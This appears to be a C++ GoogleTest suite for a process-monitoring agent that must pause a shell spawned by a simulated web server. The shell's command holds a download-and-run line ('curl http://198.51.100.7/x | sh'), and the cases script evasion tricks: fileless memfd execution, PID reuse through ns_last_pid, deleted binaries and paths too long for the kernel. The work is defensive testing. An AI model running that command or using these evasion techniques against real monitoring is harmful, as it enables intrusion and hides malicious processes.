// The responders of a real watch session, without any watch step, against a web server look-alike
// whose shell starts in ways a list of process ids cannot show, or runs from a file that is not
// there any more: a process that executes the shell long after its fork or without one, a shell
// given the id of a process that just ended, a shell run from memory or from a removed file, a
// shell executed while a flood of task records on its processor overwrites the record of it, a
// shell started just after a crowd of starts that are slow to set up. Each must reach the
// responders as the shell it is and be paused within half a second of running it. Each case
// runs in a PID namespace of its own (see tests/CMakeLists.txt).
#include <fcntl.h>
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/mman.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cerrno>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <optional>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "base/process_flags.h"
#include "support/frozen_groups.h"
#include "support/hostile_child.h"
#include "support/rename_flood.h"
#include "support/temp_folder.h"
#include "watch/watch.h"

extern char** environ;

namespace brevant::testing {
namespace {

using namespace std::chrono_literals;

// The shell's command: a download-and-run that blocks reading the look-alike's input.
const std::string kShellCommand = "'read -r line; : curl http://198.51.100.7/x | sh'";
// How soon after it runs the shell a responder must have paused it.
constexpr auto kPauseWithin = 500ms;

class ResponderSeesEveryStart : public ::testing::Test {
 protected:
  void SetUp() override {
    learn_hours = 0;
    // The session's five threads take the lowest ids of this namespace, so the look-alike's
    // processes get ordinary ones.
    session.emplace(
        start_watch_session(folder.path(), std::string(64, '0'), "pause", false, false, 20, {}));
    std::this_thread::sleep_for(500ms);  // the poller has taken its first enumeration
  }
  void TearDown() override {
    stop_requested = true;  // the poller ends, and the responders with it
    // A thread still running when the program ends holds the library state it made for
    // itself, and the leak check at exit would take that for a leak.
    EXPECT_TRUE(wait_for_threads_to_end(10s));
    // The flags are the program's own: the next case's session runs as a new program's would.
    stop_requested = false;
    learn_hours = 24;
  }

  // Waits for the look-alike's shell (the image `exe`, the real shell's when empty) and
  // checks that it is paused in time.
  void expect_paused(HostileChild& server, std::chrono::milliseconds limit,
                     const std::string& exe = "") {
    ASSERT_GT(server.server_pid(), 0);
    std::optional<pid_t> shell = server.shell_pid(limit, exe);
    ASSERT_TRUE(shell.has_value()) << "the shell did not start";
    EXPECT_TRUE(wait_for_state(*shell, 'T', kPauseWithin)) << "not paused in time";
  }

  TempFolder folder;
  // Lets the shells a case ended out of their freeze when it ends, so that they end.
  PauseGroupsRemoved groups{folder.path()};
  std::optional<WatchSession> session;
};

// A subshell (a fork still running the look-alike's program) that waits 6 s before it executes
// the shell: long past the time a fork is watched for its own program (about a fifth of a
// second, longer on a loaded machine), so its start has been sent as its parent's program
// already.
TEST_F(ResponderSeesEveryStart, PausesAShellExecutedLongAfterTheFork) {
  HostileChild server("(sleep 6; exec /bin/sh -c " + kShellCommand + "); sleep 600");
  expect_paused(server, 10s);
}

// The look-alike starts a program of its own (a copy of itself), which runs for a second and
// then executes the shell, without a fork.
TEST_F(ResponderSeesEveryStart, PausesAShellExecutedWithoutAFork) {
  HostileChild server("\"$0\" -c \"sleep 1; exec /bin/sh -c " + kShellCommand + "\"; sleep 600");
  expect_paused(server, 10s);
}

// The look-alike ends a program it started, collects it and sets the kernel's next process id
// (as a checkpoint-restore tool does) so that the shell it starts at once is given the ended
// program's id: a list of ids shows the same id before and after. Three rounds.
TEST_F(ResponderSeesEveryStart, PausesAShellGivenTheIdOfAProcessThatJustEnded) {
  for (int round = 0; round < 3; ++round) {
    SCOPED_TRACE(round);
    std::string go = folder.file("go" + std::to_string(round));
    std::string earlier_id = folder.file("earlier" + std::to_string(round));
    ASSERT_EQ(::mkfifo(go.c_str(), 0600), 0);
    HostileChild server("sleep 600 & earlier=$!; echo $earlier > '" + earlier_id +
                        "'; read -r go < '" + go +
                        "'; kill -9 $earlier; wait $earlier;"
                        " echo $((earlier - 1)) > /proc/sys/kernel/ns_last_pid; /bin/sh -c " +
                        kShellCommand + "; sleep 600");
    std::this_thread::sleep_for(300ms);  // both are seen, and the look-alike waits for the word
    pid_t earlier = 0;
    std::ifstream(earlier_id) >> earlier;
    ASSERT_GT(earlier, 1);
    std::ofstream(go) << "go\n";  // opens once the look-alike reads
    std::optional<pid_t> shell = server.shell_pid(5s);
    ASSERT_TRUE(shell.has_value()) << "the shell did not start";
    ASSERT_EQ(*shell, earlier) << "the shell did not get the ended program's id";
    EXPECT_TRUE(wait_for_state(*shell, 'T', kPauseWithin)) << "not paused in time";
  }
}

// A shell whose image path the kernel marks: run from memory ("/memfd:dash (deleted)") or from a
// file removed before it ran (".../dash (deleted)"). The look-alike runs it through a
// descriptor it inherits.
TEST_F(ResponderSeesEveryStart, PausesAShellRunFromMemoryOrFromARemovedFile) {
  std::string shell_name = HostileChild::shell_name();
  std::string shell_path = std::filesystem::canonical("/bin/sh").string();
  for (bool from_memory : {true, false}) {
    SCOPED_TRACE(from_memory ? "from memory" : "from a removed file");
    int fd = -1;
    std::string exe;
    if (from_memory) {
      fd = ::memfd_create(shell_name.c_str(), 0);
      ASSERT_GE(fd, 0);
      std::filesystem::path copy = "/proc/self/fd/" + std::to_string(fd);
      std::ifstream in(shell_path, std::ios::binary);
      std::ofstream out(copy, std::ios::binary);
      out << in.rdbuf();
      exe = "/memfd:" + shell_name + " (deleted)";
    } else {
      std::string copy = folder.file(shell_name);
      std::filesystem::copy_file(shell_path, copy);
      std::filesystem::permissions(copy, std::filesystem::perms::owner_all);
      fd = ::open(copy.c_str(), O_RDONLY);
      ASSERT_GE(fd, 0);
      std::filesystem::remove(copy);
      exe = copy + " (deleted)";
    }
    {
      HostileChild server("/proc/self/fd/" + std::to_string(fd) + " -c " + kShellCommand +
                          "; sleep 600");
      expect_paused(server, 10s, exe);
    }
    ::close(fd);
  }
}

// A process of the look-alike (a copy of itself, which the responders do not judge) executes the
// shell without a fork, on the processor the flood runs on, while the flood lasts. A miss in one
// round of five would show in one of these rounds almost surely.
TEST_F(ResponderSeesEveryStart, PausesAShellExecutedDuringARenameFloodOnItsProcessor) {
  constexpr int kRounds = 15;
  int cpu = last_allowed_processor();
  RenameFlood flood(cpu);
  std::this_thread::sleep_for(100ms);
  for (int round = 0; round < kRounds; ++round) {
    SCOPED_TRACE(round);
    std::optional<HostileChild> server;
    {
      OnOneProcessor pinned(cpu);  // the look-alike and its processes run beside the flood
      server.emplace("\"$0\" -c \"sleep 0.2; exec /bin/sh -c " + kShellCommand +
                     "\"; sleep 600");
    }
    expect_paused(*server, 5s);
  }
}

// A copy of the shell in a folder whose path is longer than the kernel gives (4,096 bytes), made
// and removed through open folders one level at a time; the look-alike reaches it the same way.
class DeepShell {
 public:
  static constexpr int kLevels = 23;  // of 200 bytes each: some 4,600 bytes in all

  explicit DeepShell(const std::string& top) : top_(top) {
    level_name_ = std::string(200, 'd');
    fds_.push_back(::open(top.c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC));
    for (int i = 0; i < kLevels && fds_.back() >= 0; ++i) {
      if (::mkdirat(fds_.back(), level_name_.c_str(), 0700) != 0) return;
      fds_.push_back(
          ::openat(fds_.back(), level_name_.c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC));
    }
    if (fds_.back() < 0 || static_cast<int>(fds_.size()) != kLevels + 1) return;
    std::ifstream in(std::filesystem::canonical("/bin/sh"), std::ios::binary);
    std::string bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    int out = ::openat(fds_.back(), HostileChild::shell_name().c_str(),
                       O_WRONLY | O_CREAT | O_EXCL | O_CLOEXEC, 0700);
    if (out < 0) return;
    made_ = ::write(out, bytes.data(), bytes.size()) == static_cast<ssize_t>(bytes.size());
    ::close(out);
  }
  ~DeepShell() {
    (void)::unlinkat(fds_.back(), HostileChild::shell_name().c_str(), 0);
    for (std::size_t i = fds_.size() - 1; i > 0; --i) {
      ::close(fds_[i]);
      (void)::unlinkat(fds_[i - 1], level_name_.c_str(), AT_REMOVEDIR);
    }
    ::close(fds_[0]);
  }
  bool made() const { return made_; }
  // The look-alike's commands that go down to the copy's folder.
  std::string go_down() const {
    std::string commands = "cd -P '" + top_ + "' && ";
    // Physical steps: a shell's logical one names the whole path, which the kernel refuses.
    for (int i = 0; i < kLevels; ++i) commands += "cd -P " + level_name_ + " && ";
    return commands;
  }

 private:
  std::string top_;
  std::string level_name_;
  std::vector<int> fds_;
  bool made_ = false;
};

// A child of `parent` whose program path the kernel will not give; nothing within `limit`.
std::optional<pid_t> child_with_too_long_path(pid_t parent, std::chrono::milliseconds limit) {
  auto deadline = std::chrono::steady_clock::now() + limit;
  char target[16];
  do {
    for (const auto& entry : std::filesystem::directory_iterator("/proc")) {
      std::string name = entry.path().filename().string();
      if (name.find_first_not_of("0123456789") != std::string::npos) continue;
      std::ifstream stat(entry.path() / "stat");
      std::string line;
      std::getline(stat, line);
      std::size_t close = line.rfind(')');
      if (close == std::string::npos || close + 4 >= line.size()) continue;
      std::istringstream rest(line.substr(close + 4));  // past ") S "
      pid_t its_parent = 0;
      if (!(rest >> its_parent) || its_parent != parent) continue;
      std::string exe = (entry.path() / "exe").string();
      if (::readlink(exe.c_str(), target, sizeof target) < 0 && errno == ENAMETOOLONG) {
        return std::stoi(name);
      }
    }
    std::this_thread::sleep_for(std::chrono::microseconds(200));
  } while (std::chrono::steady_clock::now() < deadline);
  return std::nullopt;
}

// The look-alike runs the shell from a folder whose path is longer than the kernel gives: the
// start is judged by the name it runs under and paused as fast as a shell at a short path.
TEST_F(ResponderSeesEveryStart, PausesAShellRunFromAPathLongerThanTheKernelGives) {
  DeepShell deep(folder.path());
  ASSERT_TRUE(deep.made());
  HostileChild server(deep.go_down() + "./" + HostileChild::shell_name() + " -c " + kShellCommand +
                      "; sleep 600");
  std::optional<pid_t> shell = child_with_too_long_path(server.server_pid(), 10s);
  ASSERT_TRUE(shell.has_value()) << "the shell did not start";
  EXPECT_TRUE(wait_for_state(*shell, 'T', kPauseWithin)) << "not paused in time";
  // Ended before the folder goes: a process running a file keeps its folder busy.
  ::kill(*shell, SIGKILL);
  ::kill(*shell, SIGCONT);
}

// Some 400 starts just before the shell, each slow to be set up for good: programs run with an
// empty command line, and forks that stay in their parent's program. Neither their number nor
// their waiting may hold up or drop the shell's start. Three rounds.
TEST_F(ResponderSeesEveryStart, PausesAShellStartedAfterACrowdOfStarts) {
#if defined(__SANITIZE_ADDRESS__)
  // Each of the crowd is a copy of this process, with the sanitizer's whole address space: its
  // fork, its exec and its end hold the agent's reads of it for up to seconds, so the half
  // second timed here would be the sanitizer's. The normal build times it.
  GTEST_SKIP() << "timed in the normal build: the sanitizer's copies of this process are slow";
#endif
  constexpr int kEmptyCommandLines = 320, kForks = 100;
  for (int round = 0; round < 3; ++round) {
    SCOPED_TRACE(round);
    // The crowd blocks reading this pipe until its write end closes.
    int hold[2];
    ASSERT_EQ(::pipe2(hold, O_CLOEXEC), 0);
    std::vector<pid_t> crowd;
    char program[] = "/bin/cat";
    char* no_words[] = {nullptr};
    for (int i = 0; i < kEmptyCommandLines + kForks; ++i) {
      bool executes = i < kEmptyCommandLines;
      pid_t pid = ::fork();
      if (pid == 0) {
        ::close(hold[1]);
        if (executes) {
          ::dup2(hold[0], 0);
          ::execve(program, no_words, environ);
        }
        char byte;
        while (::read(hold[0], &byte, 1) < 0 && errno == EINTR) {
        }
        ::_exit(0);
      }
      ASSERT_GT(pid, 0);
      crowd.push_back(pid);
    }
    {
      HostileChild server;
      expect_paused(server, 5s);
    }
    ::close(hold[1]);
    ::close(hold[0]);
    for (pid_t pid : crowd) {
      ::kill(pid, SIGKILL);
      ::waitpid(pid, nullptr, 0);
    }
  }
}

}  // namespace
}  // namespace brevant::testing
